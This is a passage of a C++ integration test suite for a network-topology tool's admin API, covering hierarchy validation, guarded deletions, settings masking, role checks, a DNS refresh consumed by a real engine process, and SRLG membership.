// The hierarchy and inventory administration endpoints over real HTTP: the api
// server's router on a loopback listener, a migrated PostgreSQL database, a real
// nats-server (a subscriber checks the notices) and curl as the client. The DNS
// refresh is consumed by a real `lantix engine` process.
#include "internal/api/admin_http_fixture.h"

#include <sys/stat.h>

#include "internal/api/handlers/layouts_handler.h"
#include "internal/base/base64.h"
#include "internal/iconrender/iconrender.h"
#include "vsdx/stencil_builder.h"
#include "vsdx/vsdxfile.h"
#include "internal/api/handlers/scope.h"
#include "internal/store/errors.h"

namespace lantix::api {
namespace {

std::vector<std::string> guessDeviceTypes(const std::vector<std::string>& names) {
  std::vector<std::string> out;
  for (const auto& n : names) out.push_back(handlers::guessDeviceType(n).value_or(""));
  return out;
}

// ---- hierarchy ----

TEST_F(AdminHTTP, RenamesAndASNChangesReachTheCollectorConfigurations) {
  Chain c = MakeChain(65010);
  std::string rec = AddCollector(c, c.area, 65010);
  auto version = [&] { return std::stoll(One("SELECT config_version::text FROM collector_config WHERE id = $1::uuid",
                                             store::postgres::Args(rec))); };
  auto copy = [&](const char* key) {
    return One("SELECT config->'hierarchy'->>$2 FROM collector_config WHERE id = $1::uuid",
               store::postgres::Args(rec, std::string(key)));
  };
  int64_t v0 = version();

  std::string new_name = Unique("renamed");
  auto r = Call("PUT", c.Path(0), {{"name", new_name}, {"snmp_retries", 0}, {"mpls_discovery", "auto"}});
  ASSERT_EQ(r.status, 200) << r.raw;
  EXPECT_EQ(r.body["name"], new_name);
  EXPECT_EQ(r.body["snmp_retries"], 0);
  EXPECT_EQ(r.body["mpls_discovery"], "on");
  EXPECT_EQ(copy("network"), new_name);
  EXPECT_GT(version(), v0);

  // A BMP target of the AS hears about the ASN change, then the AS itself.
  std::string target = One(
      "INSERT INTO bmp_target (name, router_ip, as_id, routing_domain_id) VALUES ($1, '127.0.0.1', $2::uuid, "
      "$3::uuid) RETURNING id::text",
      store::postgres::Args(Unique("bmp"), c.as, c.rd));
  Subscriber as_sub(*s_->bus, bus::kASUpdatedSubject);
  Subscriber bmp_sub(*s_->bus, bus::kBMPTargetUpdatedSubject);
  int64_t v1 = version();
  r = Call("PUT", c.Path(1), {{"asn", 65011}});
  ASSERT_EQ(r.status, 200) << r.raw;
  EXPECT_EQ(r.body["asn"], 65011);
  EXPECT_EQ(copy("asn"), "65011");
  EXPECT_GT(version(), v1);
  EXPECT_TRUE(bmp_sub.WaitFor("{\"id\":\"" + target + "\"}")) << ::testing::PrintToString(bmp_sub.Seen());
  EXPECT_TRUE(as_sub.WaitFor("{\"id\":\"" + c.as + "\"}")) << ::testing::PrintToString(as_sub.Seen());
  std::string detail = One(
      "SELECT detail::text FROM audit_log WHERE entity_type = 'autonomous_system' AND entity_id = $1 AND action = "
      "'update' ORDER BY created_at DESC LIMIT 1",
      store::postgres::Args(c.as));
  EXPECT_EQ(json::parse(detail), json({{"asn", 65011}, {"asn_changed", true}}));

  r = Call("PUT", c.Path(2), {{"name", "backbone"}});
  ASSERT_EQ(r.status, 200) << r.raw;
  EXPECT_EQ(copy("routing_domain"), "backbone");
  r = Call("PUT", c.Path(3), {{"process_id", "7"}, {"protocol", "ospfv2"}, {"address_family", "ipv4"}});
  ASSERT_EQ(r.status, 200) << r.raw;
  EXPECT_EQ(copy("process_id"), "7");
  r = Call("PUT", c.Path(4), {{"area_id", "0.0.0.9"}, {"default_cost", nullptr}});
  ASSERT_EQ(r.status, 200) << r.raw;
  EXPECT_EQ(copy("area"), "0.0.0.9");
}

TEST_F(AdminHTTP, HierarchyRequestsAreValidatedBeforeAnythingIsWritten) {
  Chain c = MakeChain(65020);
  Chain other = MakeChain(65021);
  const std::string unknown = "00000000-0000-4000-8000-000000000001";
  struct Case {
    const char* what;
    std::string method, path;
    json body;
    int status;
    std::string message;
  } cases[] = {
      {"string where an integer belongs", "PUT", c.Path(0), {{"snmp_retries", "3"}}, 400,
       "invalid type for snmp_retries: expected integer"},
      {"number where a flag belongs", "PUT", c.Path(0), {{"poller_paused", 1}}, 400,
       "invalid type for poller_paused: expected boolean"},
      {"null for a required flag", "PUT", c.Path(0), {{"counters_enabled", nullptr}}, 400,
       "counters_enabled: must not be null"},
      {"retries below range", "PUT", c.Path(0), {{"snmp_retries", -1}}, 400, "snmp_retries must be between 0 and 10"},
      {"mpls in capitals", "PUT", c.Path(0), {{"mpls_discovery", "ON"}}, 400, "mpls_discovery must be 'on' or 'off'"},
      {"network name with a space", "PUT", c.Path(0), {{"name", "a b"}}, 400,
       "name must contain only letters, numbers, hyphens, and underscores"},
      {"network name of another network", "PUT", c.Path(0), {{"name", other.network_name}}, 409,
       "already exists (duplicate name or key)"},
      {"unknown network", "PUT", "/networks/" + unknown, json::object(), 404, "network not found"},
      {"malformed path UUID", "PUT", "/networks/not-a-uuid", json::object(), 400, ""},
      {"AS under another network", "PUT", "/networks/" + other.network + "/autonomous-systems/" + c.as,
       {{"name", "x"}}, 404, "resource not found under this hierarchy path"},
      {"AS number zero", "PUT", c.Path(1), {{"asn", 0}}, 400, "asn must be between 1 and 4294967295"},
      {"AS number as text", "PUT", c.Path(1), {{"asn", "65000"}}, 400, "invalid type for asn: expected integer"},
      {"negative ASN on create", "POST", c.Path(0) + "/autonomous-systems", {{"asn", -5}}, 400, "invalid JSON body"},
      {"create without ASN", "POST", c.Path(0) + "/autonomous-systems", {{"name", "x"}}, 400, "asn is required"},
      {"duplicate ASN", "POST", c.Path(0) + "/autonomous-systems", {{"asn", 65020}}, 409,
       "already exists (duplicate name or key)"},
      {"domain type in capitals", "POST", c.Path(1) + "/routing-domains", {{"name", "v"}, {"type", "VRF"}}, 400,
       "type must be one of global, vrf, l3vpn"},
      {"domain name too long", "POST", c.Path(1) + "/routing-domains", {{"name", std::string(256, 'n')}}, 400,
       "name exceeds maximum length"},
      {"parent in another AS", "POST", c.Path(1) + "/routing-domains", {{"name", "child"}, {"parent_id", other.rd}},
       400, "parent_id must name another routing domain of the same autonomous system"},
      {"parent that does not exist", "POST", c.Path(1) + "/routing-domains", {{"name", "child"}, {"parent_id", unknown}},
       400, "parent_id must name another routing domain of the same autonomous system"},
      {"parent is the domain itself", "PUT", c.Path(2), {{"parent_id", c.rd}}, 400,
       "parent_id must not be the routing domain itself or one of its descendants"},
      {"wrongly typed domain name", "PUT", c.Path(2), {{"name", 5}}, 400, "invalid type for name: expected string"},
      {"unknown protocol", "POST", c.Path(2) + "/protocol-instances", {{"protocol", "rip"}, {"process_id", "1"}}, 400,
       "protocol must be one of: ospfv2, ospfv3, isis, eigrp, bgp"},
      {"OSPFv2 over IPv6", "POST", c.Path(2) + "/protocol-instances",
       {{"protocol", "ospfv2"}, {"process_id", "2"}, {"address_family", "ipv6"}}, 400,
       "OSPFv2 only supports address_family 'ipv4'"},
      {"BGP process that is no ASN", "POST", c.Path(2) + "/protocol-instances", {{"protocol", "bgp"}, {"process_id", "0"}},
       400, "BGP process_id must be a valid ASN (1-4294967295)"},
      {"process ID longer than its column", "POST", c.Path(2) + "/protocol-instances",
       {{"protocol", "isis"}, {"process_id", std::string(51, 'p')}}, 400,
       "process_id exceeds maximum length (50 chars)"},
      {"description longer than its column", "POST", c.Path(2) + "/protocol-instances",
       {{"protocol", "isis"}, {"process_id", "9"}, {"description", std::string(101, 'd')}}, 400,
       "description exceeds maximum length"},
      {"protocol changed in place", "PUT", c.Path(3), {{"protocol", "isis"}}, 409,
       "protocol and address_family identify the collector publish subject and cannot be changed in place — create a "
       "new protocol instance instead"},
      {"area type outside the list", "PUT", c.Path(4), {{"area_type", ""}}, 400,
       "area_type must be one of: normal, stub, totally_stub, nssa, totally_nssa, level-1, level-2"},
      {"area label longer than its column", "POST", c.Path(3) + "/areas", {{"area_id", std::string(51, '1')}}, 400,
       "area_id exceeds maximum length (50 chars)"},
      {"operator may not write", "PUT", c.Path(0), {{"description", "x"}}, 403, ""},
  };
  std::string before = One("SELECT row_to_json(n)::text FROM network n WHERE id = $1::uuid", store::postgres::Args(c.network));
  for (const auto& k : cases) {
    const std::string* tok = std::string(k.what) == "operator may not write" ? &s_->operator_token : nullptr;
    Reply r = Call(k.method, k.path, k.body, tok);
    EXPECT_EQ(r.status, k.status) << k.what << ": " << r.raw;
    if (!k.message.empty()) {
      EXPECT_EQ(r.Message(), k.message) << k.what;
    }
  }
  // The refused network updates changed nothing.
  EXPECT_EQ(One("SELECT row_to_json(n)::text FROM network n WHERE id = $1::uuid", store::postgres::Args(c.network)), before);
  Reply code = Call("POST", c.Path(2) + "/protocol-instances", {{"protocol", "rip"}, {"process_id", "1"}});
  EXPECT_EQ(code.body["error"]["code"], "INVALID_PROTOCOL");
  EXPECT_EQ(code.body["error"]["field"], "protocol");

  // A descendant as parent: the store's walk refuses it.
  auto child = Call("POST", c.Path(1) + "/routing-domains", {{"name", "child"}, {"parent_id", c.rd}});
  ASSERT_EQ(child.status, 201) << child.raw;
  auto loop = Call("PUT", c.Path(2), {{"parent_id", child.body["id"]}});
  EXPECT_EQ(loop.status, 400) << loop.raw;
  EXPECT_EQ(loop.Message(), "parent_id must not be the routing domain itself or one of its descendants");
  EXPECT_EQ(One("SELECT COALESCE(parent_id::text, '') FROM routing_domain WHERE id = $1::uuid", store::postgres::Args(c.rd)), "");

  // BGP: the address family is forced to "multi", and a second instance is refused.
  auto bgp = Call("POST", c.Path(2) + "/protocol-instances",
                  {{"protocol", "bgp"}, {"process_id", "65001"}, {"address_family", "ipv4"}});
  ASSERT_EQ(bgp.status, 201) << bgp.raw;
  EXPECT_EQ(bgp.body["address_family"], "multi");
  auto bgp2 = Call("POST", c.Path(2) + "/protocol-instances", {{"protocol", "bgp"}, {"process_id", "65001"}});
  EXPECT_EQ(bgp2.status, 409);
  EXPECT_EQ(bgp2.Message(), "a BGP protocol instance already exists for this routing domain");
}

// An OSPF area is a 32-bit value: whatever form it is written in over the API, it is
// stored dotted, so the API and the engine find one row for one area; a second
// spelling of an existing area is refused (nothing is merged), a value past 32 bits
// is a 400. Other protocols' labels are kept as written.
TEST_F(AdminHTTP, OSPFAreaLabelsAreStoredInTheirDottedForm) {
  Chain c = MakeChain(65040);  // holds area 0.0.0.0
  const struct {
    const char* given;
    int status;
    const char* stored;
  } cases[] = {
      {"0", 409, ""},  // 0.0.0.0 exists already
      {"0.0.0.0", 409, ""},
      {"4294967295", 201, "255.255.255.255"},
      {"255.255.255.255", 409, ""},
      {"17", 201, "0.0.0.17"},
      {"4294967296", 400, ""},
      {"99999999999", 400, ""},
  };
  for (const auto& k : cases) {
    Reply r = Call("POST", c.Path(3) + "/areas", {{"area_id", k.given}});
    EXPECT_EQ(r.status, k.status) << k.given << ": " << r.raw;
    if (k.status == 201) {
      EXPECT_EQ(r.body.value("area_id", ""), k.stored) << k.given;
    }
    if (k.status == 400) {
      EXPECT_EQ(r.Message(), "area_id is out of range: an OSPF area is a dotted IPv4 value or a number from 0 to 4294967295");
      EXPECT_EQ(r.body["error"]["field"], "area_id") << r.raw;
    }
  }
  auto labels = [&] {
    return One("SELECT string_agg(area_id, ',' ORDER BY area_id) FROM area WHERE protocol_instance_id = $1::uuid",
               store::postgres::Args(c.pi));
  };
  EXPECT_EQ(labels(), "0.0.0.0,0.0.0.17,255.255.255.255");

  // A rename in decimal is stored dotted; one past 32 bits changes nothing.
  Reply renamed = Call("PUT", c.Path(4), {{"area_id", "1"}});
  ASSERT_EQ(renamed.status, 200) << renamed.raw;
  EXPECT_EQ(renamed.body.value("area_id", ""), "0.0.0.1");
  Reply bad = Call("PUT", c.Path(4), {{"area_id", "4294967296"}});
  EXPECT_EQ(bad.status, 400) << bad.raw;
  EXPECT_EQ(labels(), "0.0.0.1,0.0.0.17,255.255.255.255");

  // The engine's ensure of the collector's label finds the rows the API made, in
  // either spelling.
  const std::string made = One("SELECT id::text FROM area WHERE protocol_instance_id = $1::uuid AND area_id = '0.0.0.17'",
                               store::postgres::Args(c.pi));
  for (const char* label : {"0.0.0.17", "17"}) {
    store::HierarchySpec wanted{c.network_name, 65040, "main", "", "ospfv2", "1", "ipv4", label, ""};
    auto got = DB().EnsureHierarchy(bg, wanted);
    ASSERT_TRUE(got) << got.error().message();
    EXPECT_EQ(got->AreaID, made) << label;
  }
  EXPECT_EQ(labels(), "0.0.0.1,0.0.0.17,255.255.255.255");

  // IS-IS area labels are not numbers: kept as written.
  Reply isis = Call("POST", c.Path(2) + "/protocol-instances", {{"protocol", "isis"}, {"process_id", "7"}});
  ASSERT_EQ(isis.status, 201) << isis.raw;
  Chain ic = c;
  ic.pi = isis.body.value("id", "");
  Reply ia = Call("POST", ic.Path(3) + "/areas", {{"area_id", "49"}});
  ASSERT_EQ(ia.status, 201) << ia.raw;
  EXPECT_EQ(ia.body.value("area_id", ""), "49");
}

TEST_F(AdminHTTP, CoveredDeletionsNeedForceAndDisableTheDoomedCollectors) {
  Chain c = MakeChain(65030);
  Chain home = MakeChain(65031);
  // A recorder homed in another network's area that also feeds this chain's area.
  std::string feeding = AddCollector(home, home.area, 65031);
  ASSERT_TRUE(DB().UpsertCollectorAreaCoverage(bg, feeding, c.area));
  std::string homed_here = AddCollector(c, c.area, 65030);

  for (int depth : {1, 2, 3, 4}) {
    Reply r = Call("DELETE", c.Path(depth));
    EXPECT_EQ(r.status, 409) << depth << ": " << r.raw;
    EXPECT_NE(r.Message().find("it is fed by recorder \""), std::string::npos) << r.Message();
    EXPECT_NE(r.Message().find("(home area 0.0.0.0)"), std::string::npos) << r.Message();
  }
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM area WHERE id = $1::uuid", store::postgres::Args(c.area)), "1");
  EXPECT_EQ(One("SELECT enabled::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(homed_here)),
            "true");

  Reply forced = Call("DELETE", c.Path(4) + "?force=true");
  ASSERT_EQ(forced.status, 204) << forced.raw;
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM area WHERE id = $1::uuid", store::postgres::Args(c.area)), "0");
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM deleted_area WHERE id = $1::uuid", store::postgres::Args(c.area)),
            "1");
  // The recorder homed elsewhere keeps running; the one homed in the area went with it.
  EXPECT_EQ(One("SELECT enabled::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(feeding)),
            "true");
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(homed_here)),
            "0");

  // Deleting a network is never refused by a recorder.
  Reply area2 = Call("POST", c.Path(3) + "/areas", {{"area_id", "0.0.0.5"}});
  ASSERT_EQ(area2.status, 201) << area2.raw;
  ASSERT_TRUE(DB().UpsertCollectorAreaCoverage(bg, feeding, std::string(area2.body["id"])));
  EXPECT_EQ(Call("DELETE", c.Path(3)).status, 409);
  Reply net = Call("DELETE", c.Path(0));
  EXPECT_EQ(net.status, 204) << net.raw;
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM network WHERE id = $1::uuid", store::postgres::Args(c.network)), "0");
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM deleted_area WHERE id = $1::uuid",
                store::postgres::Args(std::string(area2.body["id"]))),
            "1");
  EXPECT_EQ(Call("DELETE", c.Path(0)).status, 404);
}

TEST_F(AdminHTTP, AFailedHistoryPurgeUndoesTheWholeDeletion) {
  Chain c = MakeChain(65040);
  std::string rec = AddCollector(c, c.area, 65040);
  // The database refuses every purge of snapshots (a statement trigger fires even
  // when no row matches).
  ASSERT_TRUE(DB().Exec(bg,
                        "CREATE OR REPLACE FUNCTION admin_test_refuse() RETURNS trigger LANGUAGE plpgsql AS "
                        "$$BEGIN RAISE EXCEPTION 'history is kept'; END$$"));
  ASSERT_TRUE(DB().Exec(bg,
                        "CREATE TRIGGER admin_test_refuse_purge BEFORE DELETE ON topology_snapshot "
                        "FOR EACH STATEMENT EXECUTE FUNCTION admin_test_refuse()"));
  Reply r = Call("DELETE", c.Path(3) + "?delete_history=true");
  EXPECT_EQ(r.status, 500) << r.raw;
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM protocol_instance WHERE id = $1::uuid", store::postgres::Args(c.pi)), "1");
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM deleted_area WHERE id = $1::uuid", store::postgres::Args(c.area)),
            "0");
  EXPECT_EQ(One("SELECT enabled::text FROM collector_config WHERE id = $1::uuid", store::postgres::Args(rec)), "true");
  // Without the history flag (or with "TRUE") the purge is not asked for and the deletion goes through.
  Reply kept = Call("DELETE", c.Path(3) + "?delete_history=TRUE");
  EXPECT_EQ(kept.status, 204) << kept.raw;
  ASSERT_TRUE(DB().Exec(bg, "DROP TRIGGER admin_test_refuse_purge ON topology_snapshot"));
}

TEST_F(AdminHTTP, DeletingAnASNotifiesTheBus) {
  Chain c = MakeChain(65050);
  Subscriber as_sub(*s_->bus, bus::kASUpdatedSubject);
  Reply r = Call("DELETE", c.Path(1));
  ASSERT_EQ(r.status, 204) << r.raw;
  EXPECT_TRUE(as_sub.WaitFor("{\"id\":\"" + c.as + "\"}"));
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM routing_domain WHERE id = $1::uuid", store::postgres::Args(c.rd)), "0");
}

TEST_F(AdminHTTP, EIGRPRecordersGuardLayer2Enrichment) {
  Chain c = MakeChain(65055);
  auto add = [&](const std::string& name, const json& cfg, bool enabled) {
    return One("INSERT INTO collector_config (name, config, enabled, area_id) VALUES ($1, $2::jsonb, $3, $4::uuid) "
               "RETURNING id::text",
               store::postgres::Args(name, cfg.dump(), enabled, c.area));
  };
  json hierarchy = {{"network", c.network_name}, {"asn", 65001.0}, {"process_id", 100}, {"area", "0"}};
  std::string listed = add(Unique("eigrp-a"),
                           {{"discovery_mode", "eigrp-snmp"},
                            {"hierarchy", hierarchy},
                            {"snmp", {{"targets", {"r1", "", "r2", "r1"}}, {"target", "r2"}}},
                            {"eigrp", {{"as_number", 100}, {"route_walk_interval_seconds", 600}}}},
                           true);
  std::string bad_interval = add(Unique("eigrp-b"),
                                 {{"discovery_mode", "eigrp-snmp"},
                                  {"hierarchy", hierarchy},
                                  {"snmp", {{"target", "r3"}}},
                                  {"eigrp", {{"route_walk_interval_seconds", 301}}}},
                                 true);
  std::string disabled = add(Unique("eigrp-c"),
                             {{"discovery_mode", "eigrp-snmp"}, {"hierarchy", hierarchy}, {"snmp", json::object()}}, false);
  std::string no_network = add(Unique("eigrp-d"),
                               {{"discovery_mode", "eigrp-snmp"}, {"hierarchy", {{"asn", 1}}}, {"snmp", json::object()}},
                               true);
  auto recs = DB().ListEigrpRecorders(bg);
  ASSERT_TRUE(recs) << recs.error().message();
  const store::EigrpRecorder* mine = nullptr;
  for (const auto& r : *recs) {
    EXPECT_NE(r.ConfigID, bad_interval);
    EXPECT_NE(r.ConfigID, disabled);
    EXPECT_NE(r.ConfigID, no_network);
    if (r.ConfigID == listed) mine = &r;
  }
  ASSERT_NE(mine, nullptr);
  EXPECT_EQ(mine->SeedTargets, (std::vector<std::string>{"r1", "r2"}));
  EXPECT_EQ(mine->ASFilter, 100u);
  EXPECT_EQ(mine->RouteWalkInterval, std::chrono::seconds(600));
  EXPECT_EQ(mine->Hierarchy.ASN, 65001u);
  EXPECT_EQ(mine->Hierarchy.DomainType, "global");
  EXPECT_EQ(mine->Hierarchy.ProcessID, "");  // a number is no process ID text
  EXPECT_EQ(mine->Hierarchy.Protocol, "eigrp");

  Reply refused = Call("PUT", c.Path(0), {{"l2_enrichment_enabled", false}, {"description", "kept out"}});
  EXPECT_EQ(refused.status, 409) << refused.raw;
  EXPECT_EQ(refused.Message(), "cannot disable L2 enrichment on '" + c.network_name +
                                   "': an EIGRP recorder builds its topology from LLDP/CDP data (EIGRP has no LSDB). "
                                   "Remove the recorder first.");
  EXPECT_EQ(One("SELECT COALESCE(description, '') FROM network WHERE id = $1::uuid", store::postgres::Args(c.network)), "");
  EXPECT_EQ(Call("PUT", c.Path(0), {{"l2_enrichment_enabled", true}}).status, 200);
}

// ---- settings and the DNS refresh ----

TEST_F(AdminHTTP, SystemSettingsAreMaskedAndWrittenAllOrNothing) {
  ASSERT_TRUE(DB().SetSystemSetting(bg, "snmp.default_community", "very-secret-community"));
  // A credential: enciphered at rest, like every other stored secret.
  std::string at_rest = One("SELECT value FROM system_setting WHERE key = 'snmp.default_community'");
  EXPECT_TRUE(at_rest.starts_with("enc:")) << at_rest;
  EXPECT_EQ(at_rest.find("very-secret"), std::string::npos);
  Reply get = Call("GET", "/settings/system");
  ASSERT_EQ(get.status, 200) << get.raw;
  EXPECT_EQ(get.body["snmp.default_community"], "***");
  EXPECT_EQ(get.raw.find("very-secret-community"), std::string::npos);

  std::string before = One("SELECT value FROM system_setting WHERE key = 'auth.local_login'");
  Reply mixed = Call("PUT", "/settings/system", {{"settings", {{"auth.local_login", "disabled"}, {"no.such.key", "1"}}}});
  EXPECT_EQ(mixed.status, 400);
  EXPECT_EQ(mixed.Message(), "unknown setting: no.such.key");
  EXPECT_EQ(One("SELECT value FROM system_setting WHERE key = 'auth.local_login'"), before);
  struct Case {
    json settings;
    std::string message;
  } refused[] = {
      {json::object(), "settings map is required"},
      {{{"auth.local_login", 1}}, "invalid JSON body"},
      {{{"snmp.default_community", "x"}}, "unknown setting: snmp.default_community"},
      {{{"auth.local_login", "sometimes"}}, "invalid value for auth.local_login: must be 'enabled', 'admins_only' or 'disabled'"},
  };
  for (const auto& k : refused) {
    Reply r = Call("PUT", "/settings/system", {{"settings", k.settings}});
    EXPECT_EQ(r.status, 400) << k.settings.dump();
    EXPECT_EQ(r.Message(), k.message);
  }
  EXPECT_EQ(Call("GET", "/settings/system", nullptr, &s_->engineer_token).status, 403);

  Reply ok = Call("PUT", "/settings/system", {{"settings", {{"auth.local_login", "admins_only"}}}});
  ASSERT_EQ(ok.status, 200) << ok.raw;
  EXPECT_EQ(ok.body["auth.local_login"], "admins_only");
  EXPECT_EQ(ok.body["snmp.default_community"], "***");
  EXPECT_EQ(One("SELECT value FROM system_setting WHERE key = 'auth.local_login'"), "admins_only");
  ASSERT_TRUE(DB().SetSystemSetting(bg, "auth.local_login", before));
}

TEST_F(AdminHTTP, UserSettingsMergeAtTheTopLevel) {
  Reply empty = Call("GET", "/settings", nullptr, &s_->operator_token);
  ASSERT_EQ(empty.status, 200) << empty.raw;
  EXPECT_EQ(empty.body["settings"], json::object());
  ASSERT_EQ(Call("PUT", "/settings", {{"settings", {{"a", 0}, {"b", 2}}}}, &s_->operator_token).status, 200);
  Reply merged = Call("PUT", "/settings", {{"settings", {{"a", 1}}}}, &s_->operator_token);
  ASSERT_EQ(merged.status, 200) << merged.raw;
  EXPECT_EQ(merged.body["settings"], json({{"a", 1}, {"b", 2}}));
  EXPECT_EQ(Call("PUT", "/settings", json{{"other", 1}}, &s_->operator_token).Message(), "settings field is required");
  static const std::string kNoToken;
  EXPECT_EQ(Call("GET", "/settings", nullptr, &kNoToken).status, 401);
}

// Area clouds, the neighbour table and link detail through the route table: an
// identity is required, path IDs are checked before the handler, and every role reads.
TEST_F(AdminHTTP, TopologyViewsThroughTheRouteTable) {
  static const std::string kNoToken;
  EXPECT_EQ(Call("GET", "/topology/area-clouds", nullptr, &kNoToken).status, 401);
  Reply no_scope = Call("GET", "/topology/area-clouds", nullptr, &s_->operator_token);
  EXPECT_EQ(no_scope.status, 400);
  EXPECT_EQ(no_scope.Message(), "one of pi_id, rd_id, or network_id is required");
  Chain c = MakeChain(65123);
  std::string dev = AddDevice("10.83.0.1", c.area);
  Reply clouds = Call("GET", "/topology/area-clouds?include_empty=1&pi_id=" + c.pi, nullptr, &s_->operator_token);
  ASSERT_EQ(clouds.status, 200) << clouds.raw;
  ASSERT_EQ(clouds.body["areas"].size(), 1u) << clouds.raw;
  EXPECT_EQ(clouds.body["areas"][0]["area_id"], c.area);
  EXPECT_EQ(clouds.body["areas"][0]["device_count"], 1);
  Reply table = Call("GET", "/devices/" + dev + "/neighbors", nullptr, &s_->operator_token);
  ASSERT_EQ(table.status, 200) << table.raw;
  EXPECT_EQ(table.body["device_id"], dev);
  EXPECT_EQ(table.body["summary"], json::parse(R"({"total":0,"up":0,"down":0})"));
  for (const char* path : {"/devices/not-a-uuid/neighbors", "/links/not-a-uuid"})
    EXPECT_EQ(Call("GET", path, nullptr, &s_->operator_token).status, 400) << path;
  Reply no_link = Call("GET", "/links/0b7e2d4a-3c1f-4e5a-9b8c-7d6e5f4a3b2c", nullptr, &s_->engineer_token);
  EXPECT_EQ(no_link.status, 404);
  EXPECT_EQ(no_link.Message(), "link not found");
}

TEST_F(AdminHTTP, DNSRefreshIsConsumedByARealEngine) {
  Reply no_bus = Call("POST", "/dns/refresh", nullptr, nullptr, false);
  EXPECT_EQ(no_bus.status, 503);
  EXPECT_EQ(no_bus.Message(), "message bus not available");
  EXPECT_EQ(no_bus.body["error"]["code"], "INTERNAL_ERROR");

  std::string binary = testutil::LantixBinary();
  LANTIX_REQUIRE(!binary.empty()) << "LANTIX_BINARY is not set";
  // The engine gets a database of its own without devices: the refresh then looks
  // nothing up, so no query leaves the machine.
  std::string err;
  std::string engine_db = store::testing::NewMigratedDatabase(s_->admin_url, "admindns", &err);
  ASSERT_TRUE(err.empty()) << err;
  std::string dir = ::testing::TempDir();
  std::string cfg = dir + "/admin-engine.yaml", log_path = dir + "/admin-engine.log";
  std::ofstream(cfg) << "nats:\n  url: " << s_->nats_url << "\ndatabase:\n  url: \"" << engine_db
                     << "\"\nmetrics:\n  enabled: false\nlogging:\n  format: json\n";
  pid_t pid = fork();
  ASSERT_GE(pid, 0);
  if (pid == 0) {
    int fd = open(log_path.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    dup2(fd, 2);
    execl(binary.c_str(), binary.c_str(), "engine", "-c", cfg.c_str(), static_cast<char*>(nullptr));
    _exit(127);
  }
  auto wait_log = [&](const char* text) {
    for (int i = 0; i < 150; ++i) {
      if (ReadFile(log_path).find(text) != std::string::npos) return true;
      std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    return false;
  };
  bool started = wait_log("engine started");
  // The engine subscribes to the refresh subject as it finishes starting; ask again
  // each second until it has taken a request (each request is a valid one).
  Reply r;
  bool consumed = false;
  for (int i = 0; started && !consumed && i < 20; ++i) {
    r = Call("POST", "/dns/refresh", nullptr, &s_->engineer_token);
    if (r.status != 200) break;
    for (int j = 0; j < 10 && !consumed; ++j) {
      consumed = ReadFile(log_path).find("DNS refresh requested via API") != std::string::npos;
      if (!consumed) std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
  }
  kill(pid, SIGTERM);
  waitpid(pid, nullptr, 0);
  testutil::DropTestDatabase(s_->admin_url, engine_db);
  ASSERT_TRUE(started) << ReadFile(log_path);
  EXPECT_EQ(r.status, 200) << r.raw;
  EXPECT_EQ(r.body, json({{"status", "refresh requested"}}));
  EXPECT_TRUE(consumed) << ReadFile(log_path);
  EXPECT_EQ(Call("POST", "/dns/refresh", nullptr, &s_->operator_token).status, 403);
}

// ---- SRLGs ----

TEST_F(AdminHTTP, SRLGsKeepTheirMembersAndNames) {
  Chain c = MakeChain(65060);
  std::string dev = AddDevice("127.10.0.1", c.area);
  auto link = [&] {
    return One("INSERT INTO link (source_device_id, link_type, area_id) VALUES ($1::uuid, 'point-to-point', "
               "$2::uuid) RETURNING id::text",
               store::postgres::Args(dev, c.area));
  };
  std::string l1 = link(), l2 = link();
  std::string two_byte_100(200, '\0');
  for (size_t i = 0; i < 100; ++i) two_byte_100.replace(2 * i, 2, "\xC3\xA9");
  struct Case {
    json body;
    int status;
    std::string message;
  } creates[] = {
      {{{"network_id", c.network}, {"name", std::string(100, 'n')}}, 201, ""},
      {{{"network_id", c.network}, {"name", std::string(101, 'n')}}, 400, "name is required and must be 1-100 characters"},
      {{{"network_id", c.network}, {"name", two_byte_100}}, 400, "name is required and must be 1-100 characters"},
      {{{"name", "x"}}, 400, "network_id is required"},
      {{{"network_id", c.network}, {"name", std::string(100, 'n')}}, 409, "already exists (duplicate name or key)"},
      {{{"network_id", c.network}, {"name", "ghost"}, {"member_link_ids", {"00000000-0000-4000-8000-000000000009"}}},
       400, "member_link_ids names a link that does not exist"},
      {{{"network_id", c.network}, {"name", 7}}, 400, "invalid request body"},
  };
  for (const auto& k : creates) {
    Reply r = Call("POST", "/srlgs", k.body);
    EXPECT_EQ(r.status, k.status) << k.body.dump() << ": " << r.raw;
    if (!k.message.empty()) {
      EXPECT_EQ(r.Message(), k.message);
    }
  }
  // The refused member list created nothing.
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM srlg WHERE name = 'ghost'"), "0");

  Reply g = Call("POST", "/srlgs", {{"network_id", c.network}, {"name", "conduit-a"}, {"description", "river"},
                                    {"member_link_ids", {l2, l1, l2}}});
  ASSERT_EQ(g.status, 201) << g.raw << " (a link named twice is one member)";
  std::string id = g.body["id"];
  std::vector<std::string> sorted = {l1, l2};
  std::sort(sorted.begin(), sorted.end());
  EXPECT_EQ(g.body["member_link_ids"], json(sorted));
  EXPECT_EQ(g.body["member_count"], 2);

  Reply upd = Call("PUT", "/srlgs/" + id, {{"name", "conduit-b"}});
  ASSERT_EQ(upd.status, 200) << upd.raw;
  EXPECT_EQ(upd.body["description"], "");
  EXPECT_EQ(upd.body["member_count"], 2);
  // An empty name keeps the stored one; a member that is no link ID is refused, naming
  // it, and changes nothing.
  upd = Call("PUT", "/srlgs/" + id, {{"name", ""}, {"description", "kept"}});
  ASSERT_EQ(upd.status, 200) << upd.raw;
  EXPECT_EQ(upd.body["name"], "conduit-b");
  upd = Call("PUT", "/srlgs/" + id, {{"description", "lost"}, {"member_link_ids", {l1, "not-a-link"}}});
  EXPECT_EQ(upd.status, 400) << upd.raw;
  EXPECT_EQ(upd.Message(), "invalid member_link_ids[1]: must be a valid UUID");
